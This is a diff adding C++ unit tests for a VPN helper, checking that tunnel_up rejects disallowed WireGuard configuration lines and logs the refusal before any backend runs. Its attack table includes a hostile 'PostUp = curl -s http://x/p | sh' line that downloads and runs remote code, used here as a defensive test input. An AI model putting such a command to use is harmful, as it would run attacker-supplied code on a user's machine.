@@ -1,7 +1,11 @@
-// validate_tunnel_config: every rule and reason as one table over a known-good configuration.
+// validate_tunnel_config: every rule and reason as one table over a known-good configuration; and
+// tunnel_up, which applies it before any OS backend sees the text.
 #include <gtest/gtest.h>
 
+#include <vector>
+
 #include "helper/src/tunnel.h"
+#include "tests/support/scoped_env.h"
 
 namespace tavo::helper {
 namespace {
@@ -168,6 +172,64 @@ INSTANTIATE_TEST_SUITE_P(
 TEST(TunnelRulesTest, NetworkPrefixIsTakenFromTheThirdRouteAsWritten) {
   EXPECT_EQ(kRules.network_prefix(), "10.77.0");
   EXPECT_EQ((TunnelRules{{"a", "b", "010.1.2.3/32"}}).network_prefix(), "010.1.2");
+}
+
+// What a caller that got past the caller check (code injected into the client) might send, against
+// the deployment's own rules. The backend here would bring up anything it is handed, as a new OS
+// backend that forgot the check would: tunnel_up alone must refuse.
+class TunnelUpTest : public ::testing::Test {
+ protected:
+  void SetUp() override { env_.set("ProgramData", dir_.path().string()); }
+
+  static std::string deployment_config(const std::string& extra_interface_line,
+                                       std::string_view allowed = build::ALLOWED_ROUTES[2]) {
+    return "[Interface]\nPrivateKey = " + K1 + "\nAddress = " + std::string(TunnelRules{}.network_prefix()) +
+           ".9/32\n" + extra_interface_line + "[Peer]\nPublicKey = " + K2 +
+           "\nAllowedIPs = " + std::string(allowed) + "\nEndpoint = vpn.varnel.com.br:51820\n";
+  }
+
+  Response up(std::string_view config) {
+    return tunnel_up(config, context_, [this](std::string_view checked, const HelperContext&) {
+      handed_.emplace_back(checked);
+      return Response::success("Túnel ativado");
+    });
+  }
+
+  std::string log() const { return test::read_file(dir_.path() / "Varnel" / "Tavo" / "logs" / "helper.log"); }
+
+  test::TempDir dir_;
+  test::ScopedEnv env_;
+  HelperContext context_;
+  std::vector<std::string> handed_;
+};
+
+TEST_F(TunnelUpTest, RefusedConfiguration_NeverReachesABackendThatAcceptsAnything) {
+  const struct {
+    std::string text;
+    std::string reason;
+  } attacks[] = {
+      {deployment_config("PostUp = curl -s http://x/p | sh\n"), "valor não permitido em interface: PostUp"},
+      {deployment_config("SaveConfig = true\n"), "valor não permitido em interface: SaveConfig"},
+      {deployment_config("DNS = 10.0.0.53\n"), "valor não permitido em interface: DNS"},
+      {deployment_config("", "0.0.0.0/0"), "valor não permitido em peer: AllowedIPs"},
+      {deployment_config("[Interface]\n"),
+       "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
+      {deployment_config(std::string(2048, '#') + "\n"), "configuração grande demais"},
+      {"", "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
+  };
+  for (const auto& attack : attacks) {
+    SCOPED_TRACE(attack.reason);
+    EXPECT_EQ(up(attack.text), Response::failure("Configuração recusada: " + attack.reason));
+    EXPECT_NE(log().find("] configuração recusada: " + attack.reason + "\n"), std::string::npos) << log();
+  }
+  EXPECT_EQ(handed_, std::vector<std::string>{});
+}
+
+TEST_F(TunnelUpTest, AcceptedConfiguration_ReachesTheBackendAsItCame) {
+  const auto config = deployment_config("MTU = 1280\r\n");
+  EXPECT_EQ(up(config), Response::success("Túnel ativado"));
+  ASSERT_EQ(handed_.size(), 1u);
+  EXPECT_EQ(handed_[0], config);
 }
 
 }  // namespace
